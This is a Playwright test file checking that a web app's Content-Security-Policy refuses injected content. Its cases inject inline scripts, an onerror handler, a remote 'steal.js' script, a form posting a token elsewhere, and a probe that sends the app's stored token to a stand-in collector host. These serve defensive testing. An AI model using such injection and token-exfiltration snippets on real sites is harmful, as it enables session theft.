/**
 * The build's script policy as Chromium applies it. The app's own screens draw under it
 * with nothing refused; a script put into a drawn page, a handler in markup, a script
 * from another host and code made from strings are refused, and a script that got in
 * anyway cannot send what it read to a host the app does not use. A framed page on such a
 * host cannot be asked whether it may be framed: it is framed with the way to the browser.
 *
 * The dev server carries no policy, so the refusals are walked on the build only.
 */
import type { Page } from '@playwright/test';
import { test, expect } from './support/fixtures';
import { ON_DEV_SERVER } from './support/app_server';
import { openRoute, startApp, topRoute } from './support/app_start';
import { openUlaanbaatarList } from './support/hotel_roads';

interface Violation {
  directive: string;
  blocked: string;
  document: string;
}

type Probe = Window & { __ran?: string; __probe?: Record<string, string> };

/** Every refusal the policy makes in the page's documents, as Chromium reports it. */
async function watchPolicy(page: Page): Promise<Violation[]> {
  const seen: Violation[] = [];
  await page.exposeFunction('__policyViolation', (v: Violation) => void seen.push(v));
  await page.addInitScript(() => {
    const report = (window as unknown as { __policyViolation: (v: unknown) => void }).__policyViolation;
    document.addEventListener('securitypolicyviolation', (e) => report({ directive: e.effectiveDirective, blocked: e.blockedURI, document: e.documentURI }));
  });
  return seen;
}

/** The drawer's "About us": the backend's HTML drawn by the app. */
async function openAboutPage(page: Page): Promise<void> {
  await startApp(page);
  await page.getByRole('button', { name: 'Menu' }).click();
  await page.getByRole('button', { name: 'About us' }).click();
  await expect.poll(() => topRoute(page)).toBe('/html_content');
  await expect(page.getByRole('heading', { name: 'About us' })).toBeVisible();
}

/** Nothing the traveller reads says a step failed. */
async function expectNoFailureShown(page: Page): Promise<void> {
  await expect(page.locator('[data-toast="error"]')).toHaveCount(0);
  await expect(page.getByText('Something went wrong')).toHaveCount(0);
}

test('the page carries the policy, written from the build\'s addresses', async ({ page, backend }) => {
  test.skip(ON_DEV_SERVER, 'the dev server carries no policy');
  await startApp(page);
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map((content ?? '').split(';').map((d) => {
    const [name, ...sources] = d.trim().split(/\s+/);
    return [name, sources] as const;
  }));
  const backendOrigin = new URL(backend.url).origin;
  // The test build configures both sign-in providers: their script hosts, and nothing else.
  expect(directives.get('script-src')).toEqual(["'self'", 'https://connect.facebook.net', 'https://appleid.cdn-apple.com']);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  expect(directives.get('base-uri')).toEqual(["'self'"]);
  expect(directives.get('form-action')).toEqual(["'self'"]);
  expect(directives.get('connect-src')).toContain(backendOrigin);
  expect(directives.get('frame-src')).toEqual(expect.arrayContaining(['https:', backendOrigin]));
  // Before any script of the page, or those would escape it.
  expect(await page.evaluate(() => document.head.firstElementChild?.nextElementSibling?.getAttribute('http-equiv'))).toBe('Content-Security-Policy');
});

const WALKS: Array<[string, (page: Page, signedIn: Parameters<typeof startApp>[1]) => Promise<void>]> = [
  [
    "the backend's HTML and the framed news page",
    async (page) => {
      await openAboutPage(page);
      await expect(page.locator('[data-html-view]')).toBeVisible();
      await page.goBack();
      await expect.poll(() => topRoute(page)).toBe('/home');
      await page.getByRole('button', { name: 'Menu' }).click();
      await page.locator('[data-left-menu]').getByRole('button', { name: 'News' }).click();
      await expect(page.frameLocator('iframe[title="News"]').getByRole('heading', { name: 'News', level: 1 })).toBeVisible();
    },
  ],
  [
    'the hotel map on its offline base, a marker tapped',
    async (page) => {
      await openUlaanbaatarList(page);
      await page.getByRole('button', { name: 'Map' }).click();
      await expect.poll(() => topRoute(page)).toBe('/hotel_map');
      const markers = page.locator('img.leaflet-marker-icon');
      await expect.poll(() => markers.count()).toBeGreaterThan(20);
      await markers.nth(2).click();
      await expect(page.locator('[data-map-card="open"]')).toBeVisible();
    },
  ],
  [
    "the chat's pictures, one zoomed full screen",
    async (page, options) => {
      await startApp(page, options);
      await page.getByRole('button', { name: 'Chat' }).first().click();
      await expect(page.locator('[data-chat-list="20"]')).toBeVisible();
      await page.getByRole('button', { name: 'Open picture' }).last().click();
      const wrapper = page.locator('[data-image-preview] .react-transform-wrapper');
      // The zoom view's own rules reach it as a style sheet of the build.
      await expect(wrapper).toHaveCSS('overflow', 'hidden');
      await expect(page.locator('[data-image-preview] img')).toHaveJSProperty('complete', true);
    },
  ],
];

for (const [name, walk] of WALKS) {
  test(`${name}: nothing is refused`, async ({ page, backend }) => {
    const seen = await watchPolicy(page);
    await walk(page, { signedIn: backend });
    await expectNoFailureShown(page);
    expect(seen).toEqual([]);
  });
}

test.describe('under the policy', () => {
  test.skip(ON_DEV_SERVER, 'the dev server carries no policy');

  // Each is written into the backend's HTML as the app drew it; the function runs in the page.
  const INJECTED: Array<{ name: string; directive: string; blocked: string; inject: (view: HTMLElement) => void }> = [
    {
      name: 'a script element with inline code',
      directive: 'script-src-elem',
      blocked: 'inline',
      inject: (view) => view.append(Object.assign(document.createElement('script'), { textContent: "window.__ran = 'element'" })),
    },
    {
      name: 'markup with a handler',
      directive: 'script-src-attr',
      blocked: 'inline',
      inject: (view) => view.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__ran = \'handler\'" alt="">'),
    },
    {
      name: 'a script from another host',
      directive: 'script-src-elem',
      blocked: 'https://scripts.example/steal.js',
      inject: (view) => view.append(Object.assign(document.createElement('script'), { src: 'https://scripts.example/steal.js' })),
    },
  ];

  for (const { name, directive, blocked, inject } of INJECTED) {
    test(`${name} put into a drawn page is refused`, async ({ page }) => {
      // Were the script let through, it would be answered, and would run.
      let asked = 0;
      await page.route('https://scripts.example/**', (route) => {
        asked += 1;
        return route.fulfill({ contentType: 'text/javascript', body: "window.__ran = 'host'" });
      });
      const seen = await watchPolicy(page);
      await openAboutPage(page);
      await page.locator('[data-html-view]').evaluate(inject);
      await expect.poll(() => seen).toContainEqual(expect.objectContaining({ directive, blocked }));
      expect(await page.evaluate(() => (window as Probe).__ran)).toBeUndefined();
      expect(asked).toBe(0);
    });
  }

  test('a form put into a drawn page cannot post to another host: the app\'s page stays', async ({ page }) => {
    let received = 0;
    await page.context().route('https://forms.example/**', (route) => {
      received += 1;
      return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>collected</title>' });
    });
    const seen = await watchPolicy(page);
    await openAboutPage(page);
    const appPage = page.url();
    await page.locator('[data-html-view]').evaluate((view) => {
      view.insertAdjacentHTML('beforeend', '<form action="https://forms.example/collect" method="post"><input name="token" value="secret"></form>');
      view.querySelector('form')!.submit();
    });
    await expect.poll(() => seen).toContainEqual(expect.objectContaining({ directive: 'form-action', blocked: 'https://forms.example/collect' }));
    // Read in the page: Playwright's locators keep waiting for the navigation the policy refused.
    expect(await page.evaluate(() => [location.href, document.querySelector('[data-html-view]')?.isConnected])).toEqual([appPage, true]);
    expect(received).toBe(0);
  });

  test('a script that got in cannot make code from strings, nor send to a plain-http host no setting names', async ({ page, appServer }) => {
    // The worst case: a script of the app's own origin, which the policy lets run.
    await page.route(
      (url) => url.origin === appServer.origin && url.pathname === '/probe.js',
      (route) =>
        route.fulfill({
          contentType: 'text/javascript',
          body: `
            const probe = {};
            const attempt = (name, work) => { try { work(); probe[name] = 'ran'; } catch (e) { probe[name] = e.name; } };
            attempt('eval', () => eval('1 + 1'));
            attempt('Function', () => new Function('return 1')());
            setTimeout("window.__ran = 'timer'", 0);
            fetch('http://collector.example/steal?token=' + encodeURIComponent(localStorage.getItem('app.token') ?? ''))
              .then(() => 'sent', (e) => e.name)
              .then((outcome) => { probe.fetch = outcome; window.__probe = probe; });
          `,
        }),
    );
    let received = 0;
    await page.route('http://collector.example/**', (route) => {
      received += 1;
      return route.fulfill({ status: 204, headers: { 'Access-Control-Allow-Origin': '*' } });
    });
    const seen = await watchPolicy(page);
    await openAboutPage(page);
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.src = '/probe.js';
      document.head.append(script);
    });
    await expect.poll(() => page.evaluate(() => (window as Probe).__probe)).toEqual({ eval: 'EvalError', Function: 'EvalError', fetch: 'TypeError' });
    await expect.poll(() => seen.filter((v) => v.blocked === 'eval').length).toBe(3);
    await expect.poll(() => seen).toContainEqual(expect.objectContaining({ directive: 'connect-src', blocked: expect.stringMatching(/^http:\/\/collector\.example\//) }));
    expect(await page.evaluate(() => (window as Probe).__ran)).toBeUndefined();
    expect(received).toBe(0);
  });

  test('a bank or partner page on a host no setting names is asked whether it may be framed', async ({ page }) => {
    // Hosts the backend names at run time: the policy lets the app ask them, so a page that
    // exposes its framing rule is read as it is.
    const allowed = 'https://partner.example/offer';
    const refused = 'https://bank.example/pay';
    const exposing = (rule: string, title: string) => ({
      contentType: 'text/html',
      headers: { 'Content-Security-Policy': rule, 'Access-Control-Allow-Origin': '*', 'Access-Control-Expose-Headers': 'Content-Security-Policy' },
      body: `<!doctype html><title>${title}</title><h1>${title}</h1>`,
    });
    // On the context: the refused page opens in a page of its own.
    await page.context().route(allowed, (route) => route.fulfill(exposing('frame-ancestors *', 'Partner offer')));
    await page.context().route(refused, (route) => route.fulfill(exposing("frame-ancestors 'none'", 'Bank page')));
    const seen = await watchPolicy(page);
    await startApp(page);
    await openRoute(page, '/web_url_view', { url: allowed, title: 'leftMenu_info' });
    await expect(page.frameLocator('iframe').getByRole('heading', { name: 'Partner offer' })).toBeVisible();
    await expect(page.locator('[data-web-view-outside]')).toHaveCount(0);

    const opened = page.context().waitForEvent('page');
    await openRoute(page, '/web_url_view', { url: refused, title: 'leftMenu_info' });
    expect((await opened).url()).toBe(refused);
    await expect(page.locator('[data-web-view-outside="panel"]')).toBeVisible();
    await expect(page.locator(`iframe[src="${refused}"]`)).toHaveCount(0);
    expect(seen.filter((v) => v.directive === 'connect-src' || v.directive === 'frame-src')).toEqual([]);
    await expectNoFailureShown(page);
  });
});
